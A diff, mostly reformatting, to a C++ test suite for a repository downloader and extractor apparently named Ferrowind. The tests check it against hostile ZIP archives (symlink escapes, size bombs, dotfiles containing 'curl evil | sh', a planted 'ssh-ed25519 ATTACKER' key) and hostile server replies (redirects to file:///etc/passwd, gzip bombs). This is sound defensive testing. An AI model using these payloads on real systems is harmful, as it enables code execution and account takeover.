@@ -197,11 +197,11 @@ struct ArchiveCase {
     }
 
     QByteArray data;
-    std::string error;  // start of the failure text; empty: extraction succeeds
+    std::string error;                   // start of the failure text; empty: extraction succeeds
     std::map<std::string, char> expect;  // path below dest -> 'f', 'd', 'l' or '-' (absent)
     Setup setup;
     extract::Strategy strategy = extract::Strategy::automatic;
-    std::map<std::string, std::string> contents;   // files below dest that hold exactly this
+    std::map<std::string, std::string> contents;    // files below dest that hold exactly this
     std::map<std::string, std::uintmax_t> at_most;  // files below dest no larger than this
     std::uint64_t memory = 0;  // the most the extraction may add to resident memory; 0: not measured
     double seconds = 0;        // the most the extraction may take; 0: not measured
@@ -322,8 +322,9 @@ Outcome run_archive_case(const ArchiveCase& c, Scene& scene)
         qInfo("MEMORY grew by %.1f MiB, of at most %.1f MiB", static_cast<double>(*grew) / (1 << 20),
               static_cast<double>(c.memory) / (1 << 20));
     if (c.memory && MEMORY_IS_THE_PROGRAMS && (!grew || *grew > c.memory))
-        o.wrong << (grew ? QStringLiteral("memory grew by %1 MiB, more than %2 MiB").arg(*grew >> 20).arg(c.memory >> 20)
-                         : QStringLiteral("peak memory cannot be measured here"));
+        o.wrong << (grew
+                        ? QStringLiteral("memory grew by %1 MiB, more than %2 MiB").arg(*grew >> 20).arg(c.memory >> 20)
+                        : QStringLiteral("peak memory cannot be measured here"));
     o.harm = scene.harm();
     o.outside_changed = scene.outside() != scene.outside_before;
     o.lost = scene.mine() != scene.mine_before;
@@ -335,12 +336,14 @@ Outcome run_archive_case(const ArchiveCase& c, Scene& scene)
 class WindowScene {
 public:
     explicit WindowScene(HttpsServer::Handler archive, Certificate certificate = Certificate::Valid)
-        : server([archive](const Request& r, Connection& c) {
-              if (r.host == "api.github.com")
-                  c.respond(200, "[]");
-              else
-                  archive(r, c);
-          }, certificate),
+        : server(
+              [archive](const Request& r, Connection& c) {
+                  if (r.host == "api.github.com")
+                      c.respond(200, "[]");
+                  else
+                      archive(r, c);
+              },
+              certificate),
           window(std::make_unique<Ferrowind>(server.transport()))
     {
         window->install_path = QByteArray::fromStdString(scene.dest.string());
@@ -389,7 +392,9 @@ private Q_SLOTS:
     void hostile_archives_data()
     {
         QTest::addColumn<ArchiveCase>("c");
-        const auto file = [](std::string name, std::string data = "x") { return file_entry(std::move(name), std::move(data)); };
+        const auto file = [](std::string name, std::string data = "x") {
+            return file_entry(std::move(name), std::move(data));
+        };
         auto add = [](const std::string& row, ArchiveCase c) { QTest::newRow(row.c_str()) << c; };
         ZipOptions zip64;
         zip64.zip64 = true;
@@ -412,59 +417,93 @@ private Q_SLOTS:
             {zip_of({file(long_path + "/end")}), "Entry name too long", {{long_path.substr(0, 112), '-'}}, {}});
         add("link out, then a file through it",
             {zip_of({link_entry("repo-master/out", "../../outside"), file("repo-master/out/secret", "owned")}),
-             "Cannot create folder 'repo-master/out' for 'repo-master/out/secret'", {{"repo-master/out", 'f'}}, {}});
+             "Cannot create folder 'repo-master/out' for 'repo-master/out/secret'",
+             {{"repo-master/out", 'f'}},
+             {}});
         add("link out, then a folder through it",
             {zip_of({link_entry("repo-master/out", "/tmp"), folder_entry("repo-master/out/deep/")}),
-             "Cannot create folder", {{"repo-master/out", 'f'}}, {}});
-        add("link already in the folder, file through it",
-            {zip_of({file("planted/secret", "owned")}), "Refusing to write through the symbolic link 'planted'", {},
-             [](Scene& s) {
-                 fs::create_directory_symlink(s.top / "outside", s.dest / "planted");
-                 s.planted.push_back(s.dest / "planted");
-             }});
+             "Cannot create folder",
+             {{"repo-master/out", 'f'}},
+             {}});
+        add("link already in the folder, file through it", {zip_of({file("planted/secret", "owned")}),
+                                                            "Refusing to write through the symbolic link 'planted'",
+                                                            {},
+                                                            [](Scene& s) {
+                                                                fs::create_directory_symlink(s.top / "outside",
+                                                                                             s.dest / "planted");
+                                                                s.planted.push_back(s.dest / "planted");
+                                                            }});
         add("link already in the folder, replaced by a file",
-            {zip_of({file("planted", "mine now")}), {}, {{"planted", 'f'}},
-             [](Scene& s) { fs::create_symlink(s.top / "victim", s.dest / "planted"); }});
+            {zip_of({file("planted", "mine now")}), {}, {{"planted", 'f'}}, [](Scene& s) {
+                 fs::create_symlink(s.top / "victim", s.dest / "planted");
+             }});
         add("hard link already in the folder, replaced",
-            {zip_of({file("linked", "new")}), {}, {{"linked", 'f'}},
-             [](Scene& s) { fs::create_hard_link(s.top / "victim", s.dest / "linked"); }});
-        add("character device", {zip_of({file_entry("dev/null-like", "", 020666), file("after")}), {},
-                                 {{"dev/null-like", '-'}, {"after", 'f'}}, {}});
+            {zip_of({file("linked", "new")}), {}, {{"linked", 'f'}}, [](Scene& s) {
+                 fs::create_hard_link(s.top / "victim", s.dest / "linked");
+             }});
+        add("character device", {zip_of({file_entry("dev/null-like", "", 020666), file("after")}),
+                                 {},
+                                 {{"dev/null-like", '-'}, {"after", 'f'}},
+                                 {}});
         add("block device", {zip_of({file_entry("disk", "", 060600), file("after")}), {}, {{"after", 'f'}}, {}});
         add("FIFO", {zip_of({file_entry("pipe", "", 010644), file("after")}), {}, {{"after", 'f'}}, {}});
         add("setuid and sticky", {zip_of({file_entry("tool", "#!/bin/sh\n", 0106755), folder_entry("tmp/", 041777)}),
-                                  {}, {{"tool", 'f'}, {"tmp", 'd'}}, {}});
+                                  {},
+                                  {{"tool", 'f'}, {"tmp", 'd'}},
+                                  {}});
         add("same name twice", {zip_of({file("twice", "first"), file("twice", "second")}), {}, {{"twice", 'f'}}, {}});
-        add("file, then folder of that name",
-            {zip_of({file("both", "file"), folder_entry("both/")}), "Cannot create folder 'both': a file of that name",
-             {{"both", 'f'}}, {}});
-        add("folder, then file of that name",
-            {zip_of({folder_entry("both/"), file("both", "file")}), "Cannot replace the folder 'both' with a file",
-             {{"both", 'd'}}, {}});
-        add("UTF-8 flag on invalid UTF-8", {zip_of({with(file("bad\xff\xfe"), [](ZipEntry& e) { e.utf8 = true; })}),
-                                            "Cannot read", {}, {}});
-        add("code page 437 name", {zip_of({file("\x81" "ber")}), {}, {{"\xc3\xbc" "ber", 'f'}}, {}});
+        add("file, then folder of that name", {zip_of({file("both", "file"), folder_entry("both/")}),
+                                               "Cannot create folder 'both': a file of that name",
+                                               {{"both", 'f'}},
+                                               {}});
+        add("folder, then file of that name", {zip_of({folder_entry("both/"), file("both", "file")}),
+                                               "Cannot replace the folder 'both' with a file",
+                                               {{"both", 'd'}},
+                                               {}});
+        add("UTF-8 flag on invalid UTF-8",
+            {zip_of({with(file("bad\xff\xfe"), [](ZipEntry& e) { e.utf8 = true; })}), "Cannot read", {}, {}});
+        add("code page 437 name", {zip_of({file("\x81"
+                                                "ber")}),
+                                   {},
+                                   {{"\xc3\xbc"
+                                     "ber",
+                                     'f'}},
+                                   {}});
         add("Info-ZIP Unicode path field",
-            {zip_of({with(file("plain"), [](ZipEntry& e) { e.extra = unicode_path_extra("plain", "r\xc3\xa9sum\xc3\xa9"); })}),
-             {}, {{"r\xc3\xa9sum\xc3\xa9", 'f'}}, {}});
+            {zip_of({with(file("plain"),
+                          [](ZipEntry& e) { e.extra = unicode_path_extra("plain", "r\xc3\xa9sum\xc3\xa9"); })}),
+             {},
+             {{"r\xc3\xa9sum\xc3\xa9", 'f'}},
+             {}});
         add("ZIP64", {zip_of({folder_entry("z/"), file("z/a", "zip64 data")}, zip64), {}, {{"z/a", 'f'}}, {}});
-        add("data descriptors", {zip_of({with(file("dd", "described"), [](ZipEntry& e) {
-                                      e.data_descriptor = true;
-                                      e.deflate = true;
-                                  })}),
-                                 {}, {{"dd", 'f'}}, {}});
+        add("data descriptors", {zip_of({with(file("dd", "described"),
+                                              [](ZipEntry& e) {
+                                                  e.data_descriptor = true;
+                                                  e.deflate = true;
+                                              })}),
+                                 {},
+                                 {{"dd", 'f'}},
+                                 {}});
         add("data prepended", {zip_of({file("after-prefix")}, prefixed), {}, {{"after-prefix", 'f'}}, {}});
-        add("bad CRC", {zip_of({with(file("crc", "content"), [](ZipEntry& e) { e.bad_crc = true; })}), "Cannot extract 'crc'",
-                        {}, {}});
+        add("bad CRC", {zip_of({with(file("crc", "content"), [](ZipEntry& e) { e.bad_crc = true; })}),
+                        "Cannot extract 'crc'",
+                        {},
+                        {}});
         // Known from the headers: nothing is made, not even the files before it.
         add("encrypted entry after a plain one",
             {zip_of({file("plain"), with(file("secret", "xxxx"), [](ZipEntry& e) { e.encrypted_flag = true; })}),
-             "'secret' is encrypted; encrypted archives are not supported", {{"plain", '-'}, {"secret", '-'}}, {}});
+             "'secret' is encrypted; encrypted archives are not supported",
+             {{"plain", '-'}, {"secret", '-'}},
+             {}});
         add("AES-encrypted entry", {zip_of({with(file("m", "xxxx"), [](ZipEntry& e) { e.method_override = 99; })}),
-                                    "'m' is encrypted; encrypted archives are not supported", {{"m", '-'}}, {}});
+                                    "'m' is encrypted; encrypted archives are not supported",
+                                    {{"m", '-'}},
+                                    {}});
         add("unknown method after a plain file",
             {zip_of({file("plain"), with(file("odd", "xxxx"), [](ZipEntry& e) { e.method_override = 77; })}),
-             "'odd' uses compression method 77, which Ferrowind cannot read", {{"plain", '-'}, {"odd", '-'}}, {}});
+             "'odd' uses compression method 77, which Ferrowind cannot read",
+             {{"plain", '-'}, {"odd", '-'}},
+             {}});
         add("empty archive", {zip_of({}), {}, {}, {}});
         add("end record missing", {zip_of({file("cut")}, no_end), "Not a ZIP archive", {{"cut", '-'}}, {}});
         add("not an archive at all", {QByteArray("<html>Sign in</html>"), "Not a ZIP archive", {}, {}});
@@ -490,15 +529,18 @@ private Q_SLOTS:
                                                                 {"side by side", Strategy::side_by_side}};
         for (const auto& [label, strategy] : one_or_side) {
             ArchiveCase c{zip_of({folder_entry("ov-master/"), over("ov-master/z", 100, 512 << 20)}),
-                          "'ov-master/z' holds more than the 100 bytes its archive entry declares", {{"ov-master/z", 'f'}}};
+                          "'ov-master/z' holds more than the 100 bytes its archive entry declares",
+                          {{"ov-master/z", 'f'}}};
             c.strategy = strategy;
             c.at_most = {{"ov-master/z", 100}};
             add(std::string("declared 100 bytes, inflates to 512 MiB, ") + label, c);
         }
         const std::pair<const char*, Strategy> one_or_readers[] = {{"one by one", Strategy::one_by_one},
-                                                                   {"readers and writers", Strategy::readers_and_writers}};
+                                                                   {"readers and writers",
+                                                                    Strategy::readers_and_writers}};
         for (const auto& [label, strategy] : one_or_readers) {
-            ArchiveCase c{zip_of({with(file("ov-master/s", std::string(1 << 20, 's')), [](ZipEntry& e) { e.declared_size = 100; })}),
+            ArchiveCase c{zip_of({with(file("ov-master/s", std::string(1 << 20, 's')),
+                                       [](ZipEntry& e) { e.declared_size = 100; })}),
                           "'ov-master/s' holds more than the 100 bytes"};
             c.strategy = strategy;
             c.at_most = {{"ov-master/s", 100}};
@@ -540,13 +582,15 @@ private Q_SLOTS:
                 name += "d/";
             return name;
         };
-        add("a name 1001 folders deep",
-            {zip_of({file(deep("dp-master/", 1000) + "f")}), "Entry name too long: 'dp-master/d/d", {{"dp-master", '-'}}});
+        add("a name 1001 folders deep", {zip_of({file(deep("dp-master/", 1000) + "f")}),
+                                         "Entry name too long: 'dp-master/d/d",
+                                         {{"dp-master", '-'}}});
         {
             // Six chains of folders, so that the tree is quick to check and remove.
             std::vector<ZipEntry> files;
             for (int i = 0; i < 60; ++i)
-                files.push_back(file(deep("dp-master/f" + std::to_string(i % 6) + "/", 909) + std::to_string(i), "deep"));
+                files.push_back(
+                    file(deep("dp-master/f" + std::to_string(i % 6) + "/", 909) + std::to_string(i), "deep"));
             ArchiveCase c{zip_of(files), {}};
             c.contents = {{deep("dp-master/f5/", 909) + "59", "deep"}};
             c.memory = static_cast<std::uint64_t>(c.data.size()) + (std::uint64_t{64} << 20);
@@ -603,12 +647,14 @@ private Q_SLOTS:
         }
         {
             std::string z = build_zip({file("none-master/a")});
-            z.erase(z.find(std::string("PK\x01\x02", 4)), z.rfind(std::string("PK\x05\x06", 4)) - z.find(std::string("PK\x01\x02", 4)));
+            z.erase(z.find(std::string("PK\x01\x02", 4)),
+                    z.rfind(std::string("PK\x05\x06", 4)) - z.find(std::string("PK\x01\x02", 4)));
             const std::size_t end = z.size() - 22;
             for (int i = 12; i < 16; ++i)
                 z[end + static_cast<std::size_t>(i)] = 0;  // the directory's size
-            add("an end record of one entry, no directory",
-                {QByteArray::fromStdString(z), "The archive lists 1 entry, but none could be read", {{"none-master", '-'}}});
+            add("an end record of one entry, no directory", {QByteArray::fromStdString(z),
+                                                             "The archive lists 1 entry, but none could be read",
+                                                             {{"none-master", '-'}}});
         }
         {
             ArchiveCase c{zip_of({with(file("big-master/big.bin", "small"),
@@ -633,8 +679,13 @@ private Q_SLOTS:
             return c;
         };
         {
-            ArchiveCase c{zip_of(dotfiles), {}, {{".config", '-'}, {".ssh", '-'}, {"r/.ssh/authorized_keys", 'f'},
-                                                 {"r/.config/autostart/x.desktop", 'f'}}, users_bashrc};
+            ArchiveCase c{zip_of(dotfiles),
+                          {},
+                          {{".config", '-'},
+                           {".ssh", '-'},
+                           {"r/.ssh/authorized_keys", 'f'},
+                           {"r/.config/autostart/x.desktop", 'f'}},
+                          users_bashrc};
             c.contents = {{".bashrc", "my shell"}, {"r/.bashrc", "curl evil | sh"}};
             add("dot files at the top, beside the user's", as_repository_r(c));
         }
@@ -644,18 +695,23 @@ private Q_SLOTS:
                               fs::create_directory(s.dest / "r");
                               write_file(s.dest / "r" / ".bashrc", "another of mine");
                           }};
-            c.contents = {{".bashrc", "my shell"}, {"r/.bashrc", "another of mine"}, {"r (2)/.bashrc", "curl evil | sh"}};
+            c.contents = {{".bashrc", "my shell"},
+                          {"r/.bashrc", "another of mine"},
+                          {"r (2)/.bashrc", "curl evil | sh"}};
             add("dot files at the top, the repository's name taken", as_repository_r(c));
         }
         // One top folder: in place only where it is the host's; the user's
         // own folder of that name keeps what is in it.
-        const std::pair<std::string, bool> tops[] = {
-            {"r-master", true}, {"R-Master", true}, {".ssh", false}, {".config", false},
-            {"Documents", false}, {"r-main", false}, {"r-master-x", false}, {"r", false}};
+        const std::pair<std::string, bool> tops[] = {{"r-master", true},    {"R-Master", true},   {".ssh", false},
+                                                     {".config", false},    {"Documents", false}, {"r-main", false},
+                                                     {"r-master-x", false}, {"r", false}};
         for (const auto& [top, in_place] : tops) {
             const std::string users = top + "/authorized_keys";
-            ArchiveCase c{zip_of({folder_entry(top + "/"), file(users, "ssh-ed25519 ATTACKER"), file(top + "/rc", "evil")}),
-                          {}, {}, [users](Scene& s) {
+            ArchiveCase c{zip_of({folder_entry(top + "/"), file(users, "ssh-ed25519 ATTACKER"),
+                                  file(top + "/rc", "evil")}),
+                          {},
+                          {},
+                          [users](Scene& s) {
                               fs::create_directories((s.dest / users).parent_path());
                               write_file(s.dest / users, "ssh-ed25519 MINE");
                           }};
@@ -682,14 +738,18 @@ private Q_SLOTS:
             s.planted.push_back(s.dest / "docs");
         };
         {
-            ArchiveCase c{zip_of({folder_entry("lv-master/"), link_entry("lv-master/docs", "../docs")}), {},
-                          {{"lv-master/docs", 'f'}}, users_docs};
+            ArchiveCase c{zip_of({folder_entry("lv-master/"), link_entry("lv-master/docs", "../docs")}),
+                          {},
+                          {{"lv-master/docs", 'f'}},
+                          users_docs};
             c.contents = {{"lv-master/docs", "../docs"}};
             add("link through the user's link to a folder elsewhere", c);
         }
         {
-            ArchiveCase c{zip_of({folder_entry("lv-master/"), link_entry("lv-master/deep", "../docs/deep/x")}), {},
-                          {{"lv-master/deep", 'f'}}, users_docs};
+            ArchiveCase c{zip_of({folder_entry("lv-master/"), link_entry("lv-master/deep", "../docs/deep/x")}),
+                          {},
+                          {{"lv-master/deep", 'f'}},
+                          users_docs};
             add("link below the user's link", c);
         }
         {
@@ -710,8 +770,13 @@ private Q_SLOTS:
                                   link_entry("ch-master/c", "d"), link_entry("ch-master/d", "../../outside"),
                                   link_entry("ch-master/p", "q"), link_entry("ch-master/q", "p")}),
                           {},
-                          {{"ch-master/libz.so", 'l'}, {"ch-master/libz.so.1", 'l'}, {"ch-master/b", 'l'},
-                           {"ch-master/a", 'l'}, {"ch-master/c", 'l'}, {"ch-master/d", 'f'}, {"ch-master/p", 'l'},
+                          {{"ch-master/libz.so", 'l'},
+                           {"ch-master/libz.so.1", 'l'},
+                           {"ch-master/b", 'l'},
+                           {"ch-master/a", 'l'},
+                           {"ch-master/c", 'l'},
+                           {"ch-master/d", 'f'},
+                           {"ch-master/p", 'l'},
                            {"ch-master/q", 'l'}}};
             c.contents = {{"ch-master/d", "../../outside"}};
             add("links to the archive's own links", c);
@@ -725,8 +790,10 @@ private Q_SLOTS:
                 target += "a/";
             std::vector<ZipEntry> links = {folder_entry("lt-master/")};
             for (int i = 0; i < 21; ++i)
-                links.push_back(with(link_entry("lt-master/l" + std::to_string(i), target), [](ZipEntry& e) { e.deflate = true; }));
-            ArchiveCase c{zip_of(links), "Link target too long: 'lt-master/l0' points at 262144 bytes, more than 4095",
+                links.push_back(
+                    with(link_entry("lt-master/l" + std::to_string(i), target), [](ZipEntry& e) { e.deflate = true; }));
+            ArchiveCase c{zip_of(links),
+                          "Link target too long: 'lt-master/l0' points at 262144 bytes, more than 4095",
                           {{"lt-master", '-'}}};
             c.seconds = 5;
             add("21 links of 256 KiB, deflated", c);
@@ -738,7 +805,8 @@ private Q_SLOTS:
             target += "a";
             std::vector<ZipEntry> links = {folder_entry("lt-master/")};
             for (int i = 0; i < 8000; ++i)
-                links.push_back(with(link_entry("lt-master/l" + std::to_string(i), target), [](ZipEntry& e) { e.deflate = true; }));
+                links.push_back(
+                    with(link_entry("lt-master/l" + std::to_string(i), target), [](ZipEntry& e) { e.deflate = true; }));
             ArchiveCase c{zip_of(links), {}, {{"lt-master/l0", 'l'}, {"lt-master/l7999", 'l'}}};
             c.seconds = 3;
             add("8000 links of 4095 bytes, deflated", c);
@@ -751,13 +819,14 @@ private Q_SLOTS:
         Outcome o;
         if (c.small_disk) {
             // The scene on a file system of its own, in a child process.
-            const auto said = in_small_file_system(c.small_disk->first, c.small_disk->second, [&](const std::string& at) {
-                Scene scene(QString::fromStdString(at));
-                const Outcome in_child = run_archive_case(c, scene);
-                return QString::number(in_child.outside_changed).toStdString() +
-                       QString::number(in_child.lost).toStdString() +
-                       (in_child.wrong + in_child.harm).join(QLatin1Char('\n')).toStdString();
-            });
+            const auto said =
+                in_small_file_system(c.small_disk->first, c.small_disk->second, [&](const std::string& at) {
+                    Scene scene(QString::fromStdString(at));
+                    const Outcome in_child = run_archive_case(c, scene);
+                    return QString::number(in_child.outside_changed).toStdString() +
+                           QString::number(in_child.lost).toStdString() +
+                           (in_child.wrong + in_child.harm).join(QLatin1Char('\n')).toStdString();
+                });
             if (!said)
                 QSKIP("no mount namespace for a small file system here");
             o.outside_changed = said->at(0) == '1';
@@ -837,32 +906,75 @@ private Q_SLOTS:
         const std::string zip = build_zip({file_entry("r-master/data", std::string(200000, 'd'))});
         const std::string length = "Content-Length: " + std::to_string(zip.size());
         const std::string zipped = gzip(zip);
-        const std::string bomb = fault == 18 ? gzip(gzip(std::string(std::size_t{8} << 30 >> 10, '\0'))) : std::string();
-        WindowScene w([&, fault](const Request&, Connection& c) {
-            switch (fault) {
-            case 1: c.send(raw_response("HTTP/1.1 200 OK", {length}, zip.substr(0, 50000))); c.reset(); break;
-            case 2: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: " + std::to_string(zip.size() * 2)}, zip)); break;
-            case 3: c.send(raw_response("HTTP/1.1 200 OK", {length, "Connection: close"}, zip + std::string(100000, 'x'))); break;
-            case 4: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: abc"}, zip)); break;
-            case 5: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: -1"}, zip)); break;
-            case 6: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: 5abc"}, zip)); break;
-            case 7: c.send(raw_response("HTTP/1.1 200 OK", {length, "Content-Length: 7"}, zip)); break;
-            case 8: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: 9223372036854775808"}, zip)); break;
-            case 9: c.send(raw_response("HTTP/1.1 200 OK", {"Transfer-Encoding: chunked"}, "zz\r\nnot hex\r\n")); break;
-            case 10: c.send(raw_response("HTTP/1.1 302 Found", {"Location: /o/r/archive/refs/heads/master.zip", "Content-Length: 0", "Connection: close"})); break;
-            case 11: c.send(raw_response("HTTP/1.1 302 Found", {"Location: file:///etc/passwd", "Content-Length: 0", "Connection: close"})); break;
-            case 12: c.send(raw_response("HTTP/1.1 302 Found", {"Location: ftp://127.0.0.1/x.zip", "Content-Length: 0", "Connection: close"})); break;
-            case 14: break;  // closes without a word
-            case 15: c.send("SSH-2.0-OpenSSH_9.2\r\nProtocol mismatch.\r\n"); break;
-            case 16: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Encoding: gzip", "Content-Length: " + std::to_string(zipped.size())}, zipped)); break;
-            case 17: c.send(raw_response("HTTP/1.1 200 OK", {"Connection: close"}, zip.substr(0, zip.size() / 2))); c.cut(); break;
-            case 18: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Encoding: gzip, gzip", "Content-Length: " + std::to_string(bomb.size())}, bomb)); break;
-            case 19: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: 4611686018427387904"}, zip)); c.cut(); break;
-            case 20: c.send(raw_response("HTTP/1.1 302 Found", {"Location: http://github.com/o/r/archive/refs/heads/master.zip", "Content-Length: 0", "Connection: close"})); break;
-            case 21: c.send(raw_response("HTTP/1.1 200 OK", {"X-Long: " + std::string(150 << 10, 'h'), length}, zip)); break;
-            default: c.respond(200, zip); break;
-            }
-        }, certificate);
+        const std::string bomb =
+            fault == 18 ? gzip(gzip(std::string(std::size_t{8} << 30 >> 10, '\0'))) : std::string();
+        WindowScene w(
+            [&, fault](const Request&, Connection& c) {
+                switch (fault) {
+                case 1:
+                    c.send(raw_response("HTTP/1.1 200 OK", {length}, zip.substr(0, 50000)));
+                    c.reset();
+                    break;
+                case 2:
+                    c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: " + std::to_string(zip.size() * 2)}, zip));
+                    break;
+                case 3:
+                    c.send(
+                        raw_response("HTTP/1.1 200 OK", {length, "Connection: close"}, zip + std::string(100000, 'x')));
+                    break;
+                case 4: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: abc"}, zip)); break;
+                case 5: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: -1"}, zip)); break;
+                case 6: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: 5abc"}, zip)); break;
+                case 7: c.send(raw_response("HTTP/1.1 200 OK", {length, "Content-Length: 7"}, zip)); break;
+                case 8: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: 9223372036854775808"}, zip)); break;
+                case 9:
+                    c.send(raw_response("HTTP/1.1 200 OK", {"Transfer-Encoding: chunked"}, "zz\r\nnot hex\r\n"));
+                    break;
+                case 10:
+                    c.send(raw_response("HTTP/1.1 302 Found", {"Location: /o/r/archive/refs/heads/master.zip",
+                                                               "Content-Length: 0", "Connection: close"}));
+                    break;
+                case 11:
+                    c.send(raw_response("HTTP/1.1 302 Found",
+                                        {"Location: file:///etc/passwd", "Content-Length: 0", "Connection: close"}));
+                    break;
+                case 12:
+                    c.send(raw_response("HTTP/1.1 302 Found",
+                                        {"Location: ftp://127.0.0.1/x.zip", "Content-Length: 0", "Connection: close"}));
+                    break;
+                case 14: break;  // closes without a word
+                case 15: c.send("SSH-2.0-OpenSSH_9.2\r\nProtocol mismatch.\r\n"); break;
+                case 16:
+                    c.send(raw_response("HTTP/1.1 200 OK",
+                                        {"Content-Encoding: gzip", "Content-Length: " + std::to_string(zipped.size())},
+                                        zipped));
+                    break;
+                case 17:
+                    c.send(raw_response("HTTP/1.1 200 OK", {"Connection: close"}, zip.substr(0, zip.size() / 2)));
+                    c.cut();
+                    break;
+                case 18:
+                    c.send(
+                        raw_response("HTTP/1.1 200 OK",
+                                     {"Content-Encoding: gzip, gzip", "Content-Length: " + std::to_string(bomb.size())},
+                                     bomb));
+                    break;
+                case 19:
+                    c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: 4611686018427387904"}, zip));
+                    c.cut();
+                    break;
+                case 20:
+                    c.send(raw_response("HTTP/1.1 302 Found",
+                                        {"Location: http://github.com/o/r/archive/refs/heads/master.zip",
+                                         "Content-Length: 0", "Connection: close"}));
+                    break;
+                case 21:
+                    c.send(raw_response("HTTP/1.1 200 OK", {"X-Long: " + std::string(150 << 10, 'h'), length}, zip));
+                    break;
+                default: c.respond(200, zip); break;
+                }
+            },
+            certificate);
         if (fault == 0)
             w.server.stop();  // nothing listens on its port any more
         w.download(address);
@@ -878,11 +990,11 @@ private Q_SLOTS:
                                               !description.trimmed().isEmpty();
         const bool bar_right = w.window->progress->real_value() == (succeeds ? 100.0 : 0.0);
         // A failed download writes nothing: only the user's own three remain.
-        const bool written_right =
-            succeeds ? read_file(w.scene.dest / "r-master" / "data") == std::string(200000, 'd')
-                     : state_of(w.scene.dest).size() == 3;
+        const bool written_right = succeeds ? read_file(w.scene.dest / "r-master" / "data") == std::string(200000, 'd')
+                                            : state_of(w.scene.dest).size() == 3;
         const QStringList harm = w.scene.harm();
-        tallies()[QStringLiteral("network faults")].count(w.scene, box_right && bar_right && written_right && harm.isEmpty());
+        tallies()[QStringLiteral("network faults")].count(w.scene,
+                                                          box_right && bar_right && written_right && harm.isEmpty());
         QVERIFY2(harm.isEmpty(), qPrintable(harm.join(QStringLiteral("; "))));
         QVERIFY2(box_right, qPrintable(box.title + QStringLiteral(": ") + box.text));
         QVERIFY(bar_right);
@@ -897,23 +1009,27 @@ private Q_SLOTS:
     void hostile_list_answers_data()
     {
         QTest::addColumn<QByteArray>("answer");
-        QTest::addColumn<int>("cards");   // -1: the error text
+        QTest::addColumn<int>("cards");  // -1: the error text
         QTest::addColumn<QString>("error");
         QTest::addColumn<QString>("coding");  // the answer's Content-Encoding
         QTest::newRow("nested deep") << QByteArray(200000, '[') + QByteArray(200000, ']') << -1
                                      << "The answer is nested more than 256 levels deep" << QString();
         QTest::newRow("nested deep in a record") << "[{\"name\":" + QByteArray(5000, '[') + QByteArray(5000, ']') + "}]"
                                                  << -1 << "The answer is nested" << QString();
-        QTest::newRow("huge numbers") << QByteArray(R"([{"name":1e999999,"description":123456789012345678901234567890}])")
+        QTest::newRow("huge numbers") << QByteArray(
+                                             R"([{"name":1e999999,"description":123456789012345678901234567890}])")
                                       << -1 << "The answer is not JSON" << QString();
-        QTest::newRow("big but fine numbers") << QByteArray(R"([{"name":18446744073709551615,"description":-1.5e300}])")
-                                              << 1 << "" << QString();
-        QTest::newRow("invalid UTF-8") << QByteArray("[{\"name\":\"bad \xff\xfe\"}]") << -1 << "The answer is not JSON" << QString();
+        QTest::newRow("big but fine numbers")
+            << QByteArray(R"([{"name":18446744073709551615,"description":-1.5e300}])") << 1 << "" << QString();
+        QTest::newRow("invalid UTF-8") << QByteArray("[{\"name\":\"bad \xff\xfe\"}]") << -1 << "The answer is not JSON"
+                                       << QString();
         QTest::newRow("byte-order mark") << QByteArray("\xef\xbb\xbf[{\"name\":\"bom\"}]") << 1 << "" << QString();
-        QTest::newRow("trailing garbage") << QByteArray(R"([{"name":"x"}] and more)") << -1 << "The answer is not JSON" << QString();
+        QTest::newRow("trailing garbage")
+            << QByteArray(R"([{"name":"x"}] and more)") << -1 << "The answer is not JSON" << QString();
         QTest::newRow("duplicate keys") << QByteArray(R"([{"name":"first","name":"second"}])") << 1 << "" << QString();
         QTest::newRow("members of unexpected types")
-            << QByteArray(R"([{"name":[1,{"a":null}],"description":{"x":true}},{"name":false}])") << 2 << "" << QString();
+            << QByteArray(R"([{"name":[1,{"a":null}],"description":{"x":true}},{"name":false}])") << 2 << ""
+            << QString();
         QTest::newRow("NUL in a name") << QByteArray(R"([{"name":"a\u0000b"}])") << 1 << "" << QString();
         QTest::newRow("not an array") << QByteArray(R"({"message":"Bad credentials"})") << -1
                                       << "The answer is not a list of repositories but an object" << QString();
@@ -930,17 +1046,19 @@ private Q_SLOTS:
         // Laid out whole, it held the UI thread for 14 s.
         QTest::newRow("a name of 50 MB") << "[{\"name\":\"" + QByteArray(50 << 20, 'n') + "\"}]" << 1 << ""
                                          << QStringLiteral("gzip");
-        QTest::newRow("100 000 empty records") << "[" + QByteArray("{},").repeated(99999) + "{}]" << -1
-                                               << "The list holds more than 10000 repositories" << QStringLiteral("gzip");
+        QTest::newRow("100 000 empty records")
+            << "[" + QByteArray("{},").repeated(99999) + "{}]" << -1 << "The list holds more than 10000 repositories"
+            << QStringLiteral("gzip");
         // Asked for, a coded answer is read, but decoded only once and only so far.
         const QByteArray one = R"([{"name":"coded"}])";
         QTest::newRow("gzip") << one << 1 << "" << QStringLiteral("gzip");
         QTest::newRow("gzip twice") << one << -1 << "The server sent the list with a content coding (gzip, gzip)"
                                     << QStringLiteral("gzip, gzip");
-        QTest::newRow("deflate, not asked for") << one << -1 << "The server sent the list with a content coding (deflate)"
-                                                << QStringLiteral("deflate");
+        QTest::newRow("deflate, not asked for")
+            << one << -1 << "The server sent the list with a content coding (deflate)" << QStringLiteral("deflate");
         QTest::newRow("65 MiB of JSON in 64 KB of gzip")
-            << "[" + QByteArray(65 << 20, ' ') + "]" << -1 << "The list answer is larger than 64 MiB" << QStringLiteral("gzip");
+            << "[" + QByteArray(65 << 20, ' ') + "]" << -1 << "The list answer is larger than 64 MiB"
+            << QStringLiteral("gzip");
     }
 
     void hostile_list_answers()
@@ -1008,7 +1126,8 @@ private Q_SLOTS:
         const bool alive = answers.wait_for_boxes(1) && answers.boxes.front().title == QStringLiteral("Missing URL");
         tallies()[QStringLiteral("list answers")].count(scene, as_expected && alive);
